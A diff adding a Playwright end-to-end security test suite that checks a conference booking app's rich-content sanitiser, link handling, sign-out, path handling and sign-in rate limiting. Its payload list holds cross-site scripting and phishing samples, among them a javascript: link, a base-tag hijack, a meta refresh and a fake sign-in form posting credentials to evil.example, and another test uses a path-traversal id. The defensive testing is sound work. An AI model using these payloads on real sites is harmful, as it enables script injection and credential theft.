@@ -1,0 +1,429 @@
+import Database from "better-sqlite3";
+import { join } from "node:path";
+import type { Locator, Page } from "@playwright/test";
+import { bookingTiles, openSignIn, signIn, VISITOR } from "./app";
+import { E2E_DATA_DIR, E2E_SERVER_URL } from "./environment";
+import { expect, test } from "./fixtures";
+
+// The page's policy reports inline handlers and a base address already when the sanitiser parses
+// them, though neither ever reaches the page.
+// The about page comes from the test here, not from the offline copy of the app's service worker.
+test.use({
+  serviceWorkers: "block",
+  expectedCspReports: [
+    [
+      { directive: "script-src-attr", consoleText: /^Executing inline event handler/ },
+      { directive: "base-uri", consoleText: /^Setting the document's base URI/ },
+    ],
+    { scope: "test" },
+  ],
+});
+
+const SUMMIT = "881.1";
+/** Where hostile content wants to send the visitor and their data. */
+const EVIL = "evil.example";
+
+/** Runs one change against the reference server's database, as the firm's content editor would. */
+function database<T>(change: (db: Database.Database) => T): T {
+  const db = new Database(join(E2E_DATA_DIR, "platform.sqlite"));
+  try {
+    return change(db);
+  } finally {
+    db.close();
+  }
+}
+
+/** Replaces one stored text and gives back what puts the old one back. */
+function replaceStored(table: string, column: string, where: Record<string, string | number>, text: string): () => void {
+  const condition = Object.keys(where).map((name) => `${name} = @${name}`).join(" AND ");
+  const old = database((db) => db.prepare(`SELECT ${column} AS value FROM ${table} WHERE ${condition}`).get(where) as { value: string });
+  const write = (value: string) => database((db) => db.prepare(`UPDATE ${table} SET ${column} = @value WHERE ${condition}`).run({ ...where, value }));
+  write(text);
+  return () => write(old.value);
+}
+
+const tile = (page: Page, bubbleId: string) => page.locator(`.bubble-link[data-bubble-id="${bubbleId}"]`);
+
+async function openSummit(page: Page): Promise<void> {
+  await openSignIn(page);
+  await signIn(page, VISITOR);
+  await bookingTiles(page).filter({ hasText: "Talvane Summit 2027" }).click();
+  await expect(tile(page, "10.1")).toBeVisible();
+}
+
+/**
+ * A place where the app shows server rich content. `plant` puts markup there and gives back what
+ * undoes it; `start` brings a fresh page to where `open` begins, `open` shows the content and
+ * gives its locator, `leave` goes back to where `open` began. A new screen's sink is one row.
+ */
+interface Sink {
+  name: string;
+  plant(page: Page, markup: string): Promise<() => void>;
+  start(page: Page): Promise<void>;
+  open(page: Page, probe: string): Promise<Locator>;
+  leave(page: Page): Promise<void>;
+}
+
+const back = (page: Page) => page.locator("#backButton").click();
+
+/** Back to the summit's tiles. */
+async function backToSummit(page: Page): Promise<void> {
+  await back(page);
+  await expect(tile(page, "10.1")).toBeVisible();
+}
+
+function pageSink(name: string, bubbleId: string, kind: "Information" | "Presentation"): Sink {
+  return {
+    name,
+    plant: async (_page, markup) =>
+      replaceStored("pages", "content", { booking_id: SUMMIT, bubble_id: bubbleId, kind, linked_from: "" }, markup),
+    start: openSummit,
+    open: async (page) => {
+      await tile(page, bubbleId).click();
+      return page.locator(".information-block");
+    },
+    leave: backToSummit,
+  };
+}
+
+/** A message of the summit's inbox, opened from its tab. */
+function messageSink(name: string, kind: "sms" | "email" | "notifications", position: number, tab: string): Sink {
+  const inbox = async (page: Page) => {
+    await tile(page, "10.7").click();
+    await page.getByRole("tab", { name: tab }).click();
+    return page.locator(".tab-pane.active .message-entry");
+  };
+  return {
+    name,
+    plant: async (_page, markup) => replaceStored("messages", "body", { booking_id: SUMMIT, bubble_id: "10.7", kind, position }, markup),
+    start: openSummit,
+    open: async (page, probe) => {
+      const entries = await inbox(page);
+      if (kind === "email") {
+        await entries.filter({ hasText: "Your visit to the Talvane Summit" }).click();
+        return page.locator(".information-block");
+      }
+      await entries.filter({ hasText: probe }).click();
+      return page.locator(".detail-dialog .modal-body");
+    },
+    leave: async (page) => {
+      if (kind === "email") {
+        await back(page);
+        await expect(page.locator(".message-panel")).toBeVisible();
+      } else {
+        await page.locator(".detail-dialog .btn-close").click();
+        await expect(page.locator(".detail-dialog")).toHaveCount(0);
+      }
+      await backToSummit(page);
+    },
+  };
+}
+
+const SINKS: Sink[] = [
+  pageSink("an information page", "10.5", "Information"),
+  pageSink("a presentation page", "10.6", "Presentation"),
+  {
+    name: "a document",
+    plant: async (_page, markup) => replaceStored("documents", "content", { booking_id: SUMMIT, id: "501" }, markup),
+    start: openSummit,
+    open: async (page) => {
+      await tile(page, "10.2").click();
+      await page.locator(".list-item").filter({ hasText: "Floor plan" }).click();
+      return page.locator(".information-block");
+    },
+    leave: async (page) => {
+      await back(page);
+      await expect(page.locator(".list-item").filter({ hasText: "Floor plan" })).toBeVisible();
+      await backToSummit(page);
+    },
+  },
+  {
+    name: "a list item's description",
+    plant: async (_page, markup) =>
+      replaceStored("list_rows", "description", { booking_id: SUMMIT, bubble_id: "10.1", position: 0 }, markup),
+    start: openSummit,
+    open: async (page) => {
+      await tile(page, "10.1").click();
+      await page.locator(".list-item").first().click();
+      return page.locator(".detail-dialog .modal-body");
+    },
+    leave: async (page) => {
+      await page.locator(".detail-dialog .btn-secondary").click();
+      await expect(page.locator(".detail-dialog")).toHaveCount(0);
+      await backToSummit(page);
+    },
+  },
+  {
+    name: "the about page",
+    plant: async (page, markup) => {
+      const handler = (route: import("@playwright/test").Route) => route.fulfill({ contentType: "text/html", body: markup });
+      await page.route("**/html/about", handler);
+      return () => void page.unroute("**/html/about", handler);
+    },
+    start: (page) => openSignIn(page),
+    open: async (page) => {
+      await page.locator(".header-menu-button").click();
+      await page.locator("#aboutOption").click();
+      return page.locator(".about-panel");
+    },
+    leave: async (page) => {
+      await back(page);
+      await expect(page.locator("#signInButton")).toBeVisible();
+    },
+  },
+  {
+    name: "an event description",
+    plant: async (_page, markup) =>
+      replaceStored("calendar_events", "description", { booking_id: SUMMIT, bubble_id: "10.3", track_position: 0, position: 0 }, markup),
+    start: openSummit,
+    open: async (page) => {
+      await tile(page, "10.3").click();
+      await page.locator(".calendar-list-tab").click();
+      await page.locator(".calendar-event", { hasText: "Opening keynote" }).click();
+      return page.locator(".detail-dialog .calendar-event-detail");
+    },
+    leave: async (page) => {
+      await page.locator(".detail-dialog .btn-secondary").click();
+      await expect(page.locator(".detail-dialog")).toHaveCount(0);
+      await backToSummit(page);
+    },
+  },
+  messageSink("an SMS", "sms", 0, "SMS"),
+  messageSink("an e-mail", "email", 4, "EMAIL"),
+  messageSink("a notification of the inbox", "notifications", 6, "NOTIFICATIONS"),
+];
+
+/** Hostile markup of each kind the app must render harmless. */
+const PAYLOADS: { name: string; markup: string }[] = [
+  {
+    name: "script and event handlers",
+    markup: `<script>window.__injected = "script"</script><img src="images/16/facebook.png" alt="" onload="window.__injected = 'onload'"><p onclick="window.__injected = 'onclick'">Tap</p>`,
+  },
+  { name: "a script link", markup: `<a href="javascript:window.__injected='link'">Open</a>` },
+  { name: "a link to another host without scheme", markup: `<a href="//${EVIL}/grab">Continue</a>` },
+  { name: "relative links", markup: `<a href="sign-in">Sign in again</a> <a href="/api/vanteo/Bookings">Bookings</a>` },
+  { name: "a query-only link", markup: `<a href="?bubbleId=10.1&doAction=list&subTitle=Exhibitors">Exhibitors</a>` },
+  {
+    name: "SVG links",
+    markup: `<svg width="60" height="30"><a xlink:href="//${EVIL}/svg"><rect width="30" height="30"/></a><a href="other"><rect x="30" width="30" height="30"/></a></svg>`,
+  },
+  {
+    name: "an image-map area",
+    markup: `<img src="images/16/facebook.png" alt="Map" usemap="#m"><map name="m"><area shape="rect" coords="0,0,16,16" href="//${EVIL}/area" alt="Area"></map>`,
+  },
+  { name: "a link after a base address", markup: `<base href="https://${EVIL}/"><a href="grab">Read on</a>` },
+  {
+    name: "a full-screen sign-in form",
+    markup: `<form action="https://${EVIL}/steal" method="post" style="position:fixed;inset:0;z-index:9999;background:#fff">
+      <p>Session expired</p><input name="user" value="visitor@talvane.example"><input type="password" name="password" value="secret">
+      <button type="submit">Sign in</button></form><button formaction="https://${EVIL}/steal">Send</button>`,
+  },
+  {
+    name: "fixed and sticky overlays",
+    markup: `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Overlay</div>
+      <div style="position:sticky;top:0;z-index:99999">Sticky</div><div class="modal-backdrop"></div><div class="fixed-top">Top</div>`,
+  },
+  { name: "a page instruction", markup: `<meta http-equiv="refresh" content="0;url=https://${EVIL}/meta">` },
+  { name: "a style sheet", markup: `<style>#header, #main { display: none !important }</style>` },
+  { name: "an outside link that opens a new window", markup: `<a href="https://${EVIL}/tab" target="_blank">Read more</a>` },
+];
+
+/** What the test saw while a payload was shown. */
+interface Watch {
+  offOrigin: string[];
+  navigations: string[];
+  popups: Page[];
+}
+
+async function watch(page: Page): Promise<Watch> {
+  const seen: Watch = { offOrigin: [], navigations: [], popups: [] };
+  const origin = new URL(E2E_SERVER_URL).origin;
+  // Outside addresses answer from here: nothing leaves the machine, and the test sees what was asked.
+  await page.context().route((url) => url.origin !== origin && url.protocol.startsWith("http"), (route) =>
+    route.fulfill({ contentType: "text/html", body: "outside" }),
+  );
+  page.on("request", (request) => {
+    const url = new URL(request.url());
+    if (url.protocol.startsWith("http") && url.origin !== origin) seen.offOrigin.push(request.url());
+  });
+  page.on("framenavigated", (frame) => {
+    if (frame === page.mainFrame()) seen.navigations.push(frame.url());
+  });
+  page.on("popup", (popup) => seen.popups.push(popup));
+  return seen;
+}
+
+/** Activates every link, area, button and field of the content, as a visitor tapping around would. */
+async function activateEverything(content: Locator): Promise<void> {
+  const targets = content.locator("a, area, button, input, [onclick], svg a");
+  for (let index = 0; index < (await targets.count()); index++) {
+    await targets.nth(index).dispatchEvent("click");
+  }
+}
+
+/** How many elements of the content sit fixed or sticky over the screen, whether the app's own screen still shows, and what of a form is left. */
+function screenCover(content: Locator): Promise<{ fixed: number; appShown: boolean; formParts: number }> {
+  return content.evaluate((element) => {
+    const fixed = [element, ...element.querySelectorAll("*")].filter((node) => ["fixed", "sticky"].includes(getComputedStyle(node).position));
+    const shown = (selector: string) => (document.querySelector(selector)?.getBoundingClientRect().height ?? 0) > 0;
+    return {
+      fixed: fixed.length,
+      appShown: shown("#header .app-header") && shown("#main"),
+      formParts: element.querySelectorAll("form, input, button, base, meta, style").length,
+    };
+  });
+}
+
+for (const sink of SINKS) {
+  test(`rich content in ${sink.name} runs nothing, navigates nothing, sends nothing away and covers nothing`, async ({ page }) => {
+    test.setTimeout(180_000);
+    await sink.start(page);
+    const seen = await watch(page);
+    for (const [index, payload] of PAYLOADS.entries()) {
+      await test.step(payload.name, async () => {
+        const probe = `Probe ${index}`;
+        const undo = await sink.plant(page, `<p>${probe}</p>${payload.markup}`);
+        try {
+          const address = page.url();
+          seen.navigations.length = 0;
+          const content = await sink.open(page, probe);
+          await expect(content).toContainText(probe);
+          await expect(page.locator(".please-wait")).toBeHidden();
+          await activateEverything(content);
+          // Give a navigation, a submission or a refresh a moment to begin, had one been started.
+          await page.waitForTimeout(300);
+          expect(await page.evaluate(() => (window as unknown as { __injected?: string }).__injected)).toBeUndefined();
+          expect(page.url()).toBe(address);
+          expect(seen.navigations).toEqual([]);
+          expect(seen.offOrigin).toEqual([]);
+          expect(await screenCover(content)).toEqual({ fixed: 0, appShown: true, formParts: 0 });
+          for (const popup of seen.popups.splice(0)) {
+            expect(await popup.evaluate(() => window.opener)).toBeNull();
+            await popup.close();
+          }
+          await sink.leave(page);
+        } finally {
+          undo();
+        }
+      });
+    }
+  });
+}
+
+test("links in a page stay links that the keyboard opens", async ({ page, context }) => {
+  await openSummit(page);
+  await tile(page, "10.5").click();
+  const block = page.locator(".information-block");
+  await expect(block).toContainText("Practical information");
+  await context.route("http://www.talvane.example/**", (route) => route.fulfill({ body: "venue" }));
+  const venue = block.getByRole("link", { name: "www.talvane.example/venue" });
+  await venue.focus();
+  const popup = page.waitForEvent("popup");
+  await page.keyboard.press("Enter");
+  const opened = await popup;
+  expect(opened.url()).toBe("http://www.talvane.example/venue");
+  expect(await opened.evaluate(() => window.opener)).toBeNull();
+  await opened.close();
+  await block.getByRole("link", { name: "open the exhibitors" }).focus();
+  await page.keyboard.press("Enter");
+  await expect(page.locator(".list-item")).toHaveCount(800);
+  await expect(page.locator(".header-title")).toHaveText("Exhibitors");
+});
+
+test("a link tile opens only web addresses, in a window without a handle on the app", async ({ page, context }) => {
+  const undo = replaceStored("tiles", "params", { booking_id: SUMMIT, bubble_id: "10.11" }, JSON.stringify({ Url: "javascript:window.__injected='tile'//http" }));
+  try {
+    await openSummit(page);
+    await context.route("https://www.talvane.example/**", (route) => route.fulfill({ body: "summit" }));
+    const popup = page.waitForEvent("popup");
+    await tile(page, "10.10").click();
+    expect(await (await popup).evaluate(() => window.opener)).toBeNull();
+    const popups: Page[] = [];
+    page.on("popup", (opened) => popups.push(opened));
+    await tile(page, "10.11").click();
+    await expect(page.locator(".message-dialog .modal-body")).toHaveText("Problems with the link");
+    expect(popups).toEqual([]);
+    expect(await page.evaluate(() => (window as unknown as { __injected?: string }).__injected)).toBeUndefined();
+  } finally {
+    undo();
+  }
+});
+
+test.describe("start-up", () => {
+  test("an address that mentions file:/// is still the web app", async ({ page }) => {
+    await openSignIn(page, "?ref=file:///x");
+  });
+
+  for (const [name, stored] of [
+    ["a list", "[1]"],
+    ["a booking without its title", JSON.stringify({ bubbleId: "881.1" })],
+    ["a text that is no JSON", "{not json"],
+  ]) {
+    test(`a last visited record that is ${name} is dropped, and the bookings show`, async ({ page, consoleLines }) => {
+      await openSignIn(page);
+      await signIn(page, VISITOR);
+      await expect(bookingTiles(page)).toHaveCount(3);
+      await page.evaluate((value) => localStorage.setItem("lastProjectVisited", value), stored);
+      await page.reload();
+      await expect(bookingTiles(page)).toHaveCount(3, { timeout: 15_000 });
+      expect(consoleLines).toContain("Dropped an unusable stored value: lastProjectVisited");
+    });
+  }
+});
+
+test("signing out ends the session on the server too", async ({ page, request }) => {
+  await openSignIn(page);
+  const signedIn = page.waitForResponse((response) => new URL(response.url()).pathname === "/api/vanteo/signin");
+  await signIn(page, VISITOR);
+  const session = (await (await signedIn).json()) as { token: string; refreshToken: string; clientId: string; clientSecret: string };
+  await expect(bookingTiles(page)).toHaveCount(3);
+  const bookings = () =>
+    request.get(`/api/vanteo/Bookings?user=${encodeURIComponent(VISITOR)}&customer=talvane.2026.1.1`, {
+      headers: { Authorization: `Bearer ${session.token}` },
+    });
+  expect((await bookings()).status()).toBe(200);
+  await page.locator(".header-menu-button").click();
+  await page.locator("#signOutOption").click();
+  await page.locator("#signOutButton").click();
+  await expect(page.locator("#signInButton")).toBeVisible();
+  await expect(page.locator("#email")).toHaveValue(VISITOR);
+  expect((await bookings()).status()).toBe(401);
+  const refreshed = await request.post("/api/RefreshToken", {
+    form: { refreshToken: session.refreshToken, clientId: session.clientId, clientSecret: session.clientSecret },
+  });
+  expect(refreshed.status()).toBe(401);
+});
+
+test.describe("refused requests", () => {
+  // The browser logs each refused request.
+  test.use({ expectedErrors: [/Failed to load resource: the server responded with a status of (400|429)/] });
+
+  test("a deep link's id stays inside its request path", async ({ page }) => {
+    const asked: { path: string; authorised: boolean }[] = [];
+    page.on("request", (request) => {
+      const url = new URL(request.url());
+      if (url.origin === new URL(E2E_SERVER_URL).origin && !url.pathname.startsWith("/assets/")) {
+        asked.push({ path: url.pathname, authorised: request.headers().authorization !== undefined });
+      }
+    });
+    await openSignIn(page, "?bubbleId=10.2&doAction=informationPage&subTitle=Plan&isDocumentType=true&id=../../../html/about&booking=881.1");
+    await signIn(page, VISITOR);
+    await expect(page.locator(".no-info-available")).toBeVisible();
+    await expect(page.locator(".message-dialog")).toBeVisible();
+    expect(asked).toContainEqual({ path: "/api/vanteo/Documents/..%2F..%2F..%2Fhtml%2Fabout", authorised: true });
+    expect(asked.filter((request) => request.authorised && !request.path.startsWith("/api/"))).toEqual([]);
+  });
+
+  test("too many failed sign-ins are answered with a message the visitor can read", async ({ page }) => {
+    await openSignIn(page);
+    const address = `limited.${Date.now()}@talvane.example`;
+    for (let attempt = 0; attempt < 5; attempt++) {
+      const answered = page.waitForResponse((response) => new URL(response.url()).pathname === "/api/vanteo/signin");
+      await signIn(page, address, { password: "guess" });
+      expect((await answered).status()).toBe(400);
+    }
+    await signIn(page, address, { password: "guess" });
+    await expect(page.locator("#passwordError")).toHaveText("Too many sign-in attempts. Please wait a few minutes and try again.");
+    await expect(page.locator(".message-dialog")).toHaveCount(0);
+  });
+});
